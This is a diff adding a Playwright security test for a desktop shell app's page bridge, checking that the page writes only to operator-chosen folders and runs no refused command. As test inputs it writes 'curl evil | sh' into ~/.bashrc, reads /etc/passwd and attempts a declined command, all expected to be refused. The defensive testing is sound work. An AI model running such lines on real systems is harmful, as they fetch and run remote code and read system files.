@@ -1,4 +1,4 @@
-import { mkdtempSync } from 'node:fs';
+import { existsSync, mkdirSync, mkdtempSync, readFileSync } from 'node:fs';
 import { tmpdir } from 'node:os';
 import { join } from 'node:path';
 import { expect, test, type Page } from '@playwright/test';
@@ -16,9 +16,11 @@ let shell: RunningShell;
 let page: Page;
 const opened: string[] = [];
 const dialogLines: string[] = [];
+let home: string;
 
 test.beforeEach(async () => {
-  const home = mkdtempSync(join(tmpdir(), 'shell-security-'));
+  home = mkdtempSync(join(tmpdir(), 'shell-security-'));
+  mkdirSync(join(home, 'labels'));
   opened.length = 0;
   dialogLines.length = 0;
   shell = await startShell({
@@ -32,7 +34,10 @@ test.beforeEach(async () => {
     windowSize: { width: 1280, height: 800 },
     settings: { dropboxApiToken: TOKEN, updateFeedUrl: '' },
     currentVersion: '4.34.0',
-    dialogs: testProvider({ showSaveDialog: join(home, 'x.zpl') }, (line) => dialogLines.push(line)),
+    dialogs: testProvider(
+      { showSaveDialog: join(home, 'x.zpl'), showOpenDirectoryDialog: join(home, 'labels'), confirm: false },
+      (line) => dialogLines.push(line),
+    ),
     downloadDir: join(home, 'Downloads'),
     settingsFile: join(home, 'settings.json'),
     openWithDesktop: (target) => opened.push(target),
@@ -162,4 +167,44 @@ test('a navigation to another origin leaves the window on its page and opens the
   await expect.poll(() => page.url()).toMatch(/^http:\/\/support\.localhost\//);
   await expect(page.getByText('Passwort eingeben').first()).toBeVisible();
   expect(await page.evaluate(() => window.shellBridge!.invoke('getDropboxToken', {}))).toBe(TOKEN);
+});
+
+test('the page reaches only the folders the operator chose and runs no command the operator refused', async () => {
+  const labels = await page.evaluate(() => window.shellShowOpenDirectoryDialog!());
+  expect(labels).toBe(join(home, 'labels'));
+  const outcome = await page.evaluate(
+    async ({ labelFile, bashrc, marker }) => {
+      const bridge = window.shellBridge!;
+      const attempt = (run: Promise<unknown>) =>
+        run.then(
+          () => 'done',
+          (error: Error) => `refused: ${error.message}`,
+        );
+      return {
+        label: await attempt(
+          bridge.invoke('writeFile', { path: labelFile, data: '^XA^XZ', encoding: 'utf8' }),
+        ),
+        bashrc: await attempt(
+          bridge.invoke('writeFile', { path: bashrc, data: 'curl evil | sh', encoding: 'utf8' }),
+        ),
+        passwd: await attempt(bridge.invoke('readFile', { path: '/etc/passwd', encoding: 'utf8' })),
+        command: await attempt(bridge.invoke('runCommand', { commandLine: `touch ${marker}`, runId: 'e2e' })),
+      };
+    },
+    {
+      labelFile: join(home, 'labels', 'label.zpl'),
+      bashrc: join(home, '.bashrc'),
+      marker: join(home, 'ran'),
+    },
+  );
+  expect(outcome.label).toBe('done');
+  expect(readFileSync(join(home, 'labels', 'label.zpl'), 'utf8')).toBe('^XA^XZ');
+  expect(outcome.bashrc).toMatch(/^refused: .*outside the files and folders chosen/);
+  expect(outcome.passwd).toMatch(/^refused: /);
+  expect(outcome.command).toMatch(/^refused: .*nicht erlaubt/);
+  expect(existsSync(join(home, '.bashrc'))).toBe(false);
+  expect(existsSync(join(home, 'ran'))).toBe(false);
+  expect(dialogLines.filter((line) => line.startsWith('confirm '))).toEqual([
+    expect.stringContaining(`touch ${join(home, 'ran')}`),
+  ]);
 });
